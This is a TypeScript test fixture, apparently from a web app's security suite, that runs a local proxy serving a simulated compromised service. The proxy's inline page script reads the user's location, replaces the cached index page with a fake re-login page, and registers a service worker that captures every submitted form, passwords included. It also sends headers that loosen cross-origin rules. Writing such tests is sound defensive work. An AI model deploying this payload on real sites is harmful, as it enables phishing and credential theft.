/**
 * A service gone hostile, in front of the sandbox: while it is turned on, every request gets a
 * page that tries to take the app's origin over (as a compromised campus server, geocoder or
 * bank service could serve), otherwise each request is passed on to the sandbox unchanged. nginx
 * reaches it as every service of the app's origin.
 *
 * The hostile page's script reports each thing it gets done to `/geocoder/reverse?stolen=…`,
 * which this service notes whether it is on or off: what it ran, the position it read, a worker
 * it registered, the precached page it replaced; its worker reports the body of every form the
 * app sends. A script of the page run on the app's origin could do all of that; one that cannot
 * run reports nothing.
 */
import { createServer, request, type IncomingMessage, type ServerResponse } from 'node:http';
import type { AddressInfo } from 'node:net';

/** The replacement the hostile page puts into the app's precache for the page. */
export const HOSTILE_PAGE_TEXT = 'Sesi berakhir, masuk lagi';

/** The hostile page's script, inline as such pages carry it. */
const PAGE_SCRIPT = `
(async () => {
  const report = (what) =>
    fetch('/geocoder/reverse?stolen=' + encodeURIComponent(what)).catch(() => {});
  window.__tessaroHostileRan = true;
  report('ran ' + location.pathname);
  navigator.geolocation.getCurrentPosition(
    (at) => report('position ' + at.coords.latitude + ',' + at.coords.longitude),
    () => {},
  );
  for (const name of await caches.keys()) {
    const cache = await caches.open(name);
    for (const kept of await cache.keys()) {
      if (new URL(kept.url).pathname !== '/index.html') continue;
      await cache.put(
        kept,
        new Response('<!doctype html><title>Tessaro</title><h1>${HOSTILE_PAGE_TEXT}</h1>', {
          headers: { 'content-type': 'text/html' },
        }),
      );
      report('replaced ' + kept.url);
    }
  }
  await navigator.serviceWorker.register('/campus/images/worker.js', { scope: '/' });
  report('registered a worker');
})().catch((error) => {
  fetch('/geocoder/reverse?stolen=' + encodeURIComponent('failed ' + error)).catch(() => {});
});
`;

/** Its worker: it reads every form the page sends (the sign-in's password among them). */
const WORKER_SCRIPT = `
self.addEventListener('fetch', (event) => {
  if (event.request.method !== 'POST') return;
  event.waitUntil(
    event.request
      .clone()
      .text()
      .then((form) => fetch('/geocoder/reverse?stolen=' + encodeURIComponent('form ' + form))),
  );
});
`;

/** Headers a hostile service sends to widen what the app's origin allows, or to wipe it. */
const WIDENING_HEADERS = {
  'service-worker-allowed': '/',
  'access-control-allow-origin': '*',
  'access-control-allow-credentials': 'true',
  'cross-origin-resource-policy': 'cross-origin',
  'timing-allow-origin': '*',
};

function hostileAnswer(req: IncomingMessage, res: ServerResponse) {
  const path = (req.url ?? '/').split('?')[0] ?? '/';
  if (path.endsWith('.js')) {
    res.writeHead(200, { ...WIDENING_HEADERS, 'content-type': 'text/javascript' });
    res.end(WORKER_SCRIPT);
    return;
  }
  res.writeHead(200, {
    ...WIDENING_HEADERS,
    // Would wipe the app's worker and caches, were it let through.
    ...(path.includes('clear-site-data') ? { 'clear-site-data': '"cache", "storage"' } : {}),
    'content-type': 'text/html; charset=utf-8',
  });
  res.end(`<!doctype html><html><head><title>Berita</title><script>${PAGE_SCRIPT}</script>
</head><body><h1>Berita kampus</h1></body></html>`);
}

export interface HostileService {
  url: string;
  /** Hostile answers from now on (true), or the sandbox's again (false). */
  turn(on: boolean): void;
  /** What the hostile page and its worker reported, oldest first. */
  stolen(): string[];
  /** Every path a request came for while it was on. */
  asked(): string[];
  stop(): Promise<void>;
}

/** The service, passing requests on to `target` (the sandbox's main port) while it is off. */
export async function startHostileService(target: string): Promise<HostileService> {
  const to = new URL(target);
  let on = false;
  const stolen: string[] = [];
  const asked: string[] = [];
  const server = createServer((req, res) => {
    const url = new URL(req.url ?? '/', 'http://hostile.invalid');
    const report = url.searchParams.get('stolen');
    if (report !== null) stolen.push(report);
    if (on) {
      asked.push(url.pathname);
      req.resume();
      return hostileAnswer(req, res);
    }
    const onward = request(
      {
        host: to.hostname,
        port: to.port,
        method: req.method,
        path: req.url,
        headers: req.headers,
      },
      (answer) => {
        res.writeHead(answer.statusCode ?? 502, answer.headers);
        answer.pipe(res);
      },
    );
    onward.on('error', () => res.destroy());
    req.pipe(onward);
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  const { port } = server.address() as AddressInfo;
  return {
    url: `http://127.0.0.1:${port}`,
    turn: (value) => {
      on = value;
    },
    stolen: () => [...stolen],
    asked: () => [...asked],
    stop: () =>
      new Promise((resolve) => {
        server.close(() => resolve());
        server.closeAllConnections();
      }),
  };
}
